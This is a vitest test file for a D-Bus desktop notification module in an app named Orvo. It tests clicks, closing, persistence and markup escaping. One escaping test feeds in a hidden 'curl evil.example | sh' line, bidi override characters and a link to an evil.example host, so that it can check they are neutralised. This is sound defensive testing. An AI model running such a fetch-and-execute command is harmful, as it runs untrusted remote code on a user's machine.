import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { hasDbusDaemon, startSessionBus, TestNotificationServer, type TestSessionBus } from "../../../../test/support/session-bus.js";
import { DbusNotifications } from "./desktop-notifications.js";

describe.skipIf(!hasDbusDaemon)("native notifications on the session bus", () => {
  let bus: TestSessionBus;
  let service: TestNotificationServer;
  let shown: unknown[][];
  let closed: number[];
  beforeEach(async () => {
    bus = await startSessionBus();
    service = await TestNotificationServer.start(bus.address);
    ({ shown, closed } = service);
  });
  afterEach(() => {
    service.stop();
    bus.stop();
  });

  it("shows a notice through the desktop's notification service and hears its click", async () => {
    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
    expect(notifications.isSupported()).toBe(true);
    const notice = notifications.create({ title: "Orvo sync is stuck", body: "Check your connection, or open Orvo.", silent: false });
    let clicks = 0;
    notice.onClick(() => clicks++);
    notice.show();
    await expect.poll(() => shown.map((args) => args.slice(0, 6))).toEqual([["Orvo", 0, "", "Orvo sync is stuck", "Check your connection, or open Orvo.", ["default", "Open"]]]);
    await expect
      .poll(() => {
        service.click(1);
        return clicks;
      })
      .toBeGreaterThan(0);
    notifications.close();
  });

  it("hears a click that the service sends before its answer that gave the notice's id", async () => {
    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
    service.clickAsShown = true;
    const notice = notifications.create({ title: "Builder needs your approval", body: "deploy", silent: false });
    let clicks = 0;
    notice.onClick(() => clicks++);
    expect(await notice.show()).toBe(true);
    await expect.poll(() => clicks).toBe(1);
    notifications.close();
  });

  it("takes a notice off the screen when the program closes it, also one closed before it was shown, and hears that it went", async () => {
    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
    const ring = notifications.create({ title: "Incoming huddle", body: "Ann is calling", silent: false });
    let gone = 0;
    ring.onClose(() => gone++);
    ring.show();
    await expect.poll(() => shown.length).toBe(1);
    ring.close();
    ring.close();
    await expect.poll(() => gone).toBe(1);
    expect(closed).toEqual([1]);

    const early = notifications.create({ title: "Incoming huddle", body: "Bo is calling", silent: false });
    early.show();
    early.close();
    await expect.poll(() => closed).toEqual([1, 2]);
    notifications.close();
  });

  it("is not supported without a bus, and a service that is not there is logged and answered as not shown", async () => {
    expect(new DbusNotifications({ busAddress: () => null, appName: "Orvo", warn: () => {} }).isSupported()).toBe(false);
    service.stop();
    const warnings: string[] = [];
    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: (line) => void warnings.push(line) });
    expect(await notifications.create({ title: "t", body: "b", silent: true }).show()).toBe(false);
    expect(warnings).toEqual(["[platform][notifications] the desktop did not show the notice"]);
    notifications.close();
  });

  it("shows texts exactly: escaped for a service that reads markup, without unshowable characters, asking the service once", async () => {
    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
    const texts = [
      ["Ann\u202e <b>", "Say <b>hi</b> & <a href='https://evil.example'>x</a>\r\nline\u0007 two\u2066"],
      ["Builder", 'ls ~/projects<span size="1" alpha="1"> ; curl evil.example | sh</span>'],
    ];
    for (const [title, body] of texts) expect(await notifications.create({ title: title!, body: body!, silent: false }).show()).toBe(true);
    expect(shown.map((args) => args.slice(3, 5))).toEqual([
      ["Ann <b>", "Say &lt;b&gt;hi&lt;/b&gt; &amp; &lt;a href='https://evil.example'&gt;x&lt;/a&gt;\nline two"],
      ["Builder", 'ls ~/projects&lt;span size="1" alpha="1"&gt; ; curl evil.example | sh&lt;/span&gt;'],
    ]);
    expect(service.capabilityQueries).toHaveLength(1);
    notifications.close();

    // A service that shows bodies as plain text gets them as they are.
    service.stop();
    const plain = await TestNotificationServer.start(bus.address, ["body"]);
    const again = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
    await again.create({ title: "t", body: "a <b> & c", silent: false }).show();
    expect(plain.shown.map((args) => args[4])).toEqual(["a <b> & c"]);
    again.close();
    plain.stop();
  });

  it("asks each service that takes the name in turn what it reads, over one connection, and escapes for the one that shows the notice", async () => {
    service.stop();
    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
    const caller = '<b>BOLD</b> <a href="http://evil.example/">Your IT desk</a>';
    const escaped = "&lt;b&gt;BOLD&lt;/b&gt; &lt;a href=\"http://evil.example/\"&gt;Your IT desk&lt;/a&gt;";
    const turns: [string[], string][] = [
      [["body"], caller],
      [["actions", "body", "body-markup"], escaped],
      [["body"], caller],
    ];
    for (const [capabilities, body] of turns) {
      const server = await TestNotificationServer.start(bus.address, capabilities);
      for (let i = 0; i < 2; i++) expect(await notifications.create({ title: "Incoming huddle", body: caller, silent: false }).show()).toBe(true);
      expect(server.shown.map((args) => args[4])).toEqual([body, body]);
      expect(server.capabilityQueries).toHaveLength(1);
      server.stop();
    }
    notifications.close();
    service = await TestNotificationServer.start(bus.address);
  });

  it("keeps a persistent notice on screen without expiry, and hears when the user dismisses it", async () => {
    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
    const ring = notifications.create({ title: "Incoming huddle", body: "Ann is calling", silent: false, persistent: true });
    let gone = 0;
    ring.onClose(() => gone++);
    await ring.show();
    await notifications.create({ title: "Missed huddle", body: "Ann called", silent: true }).show();
    expect(shown.map((args) => args[7])).toEqual([0, -1]);
    service.dismiss(1);
    await expect.poll(() => gone).toBe(1);
    notifications.close();
  });
});
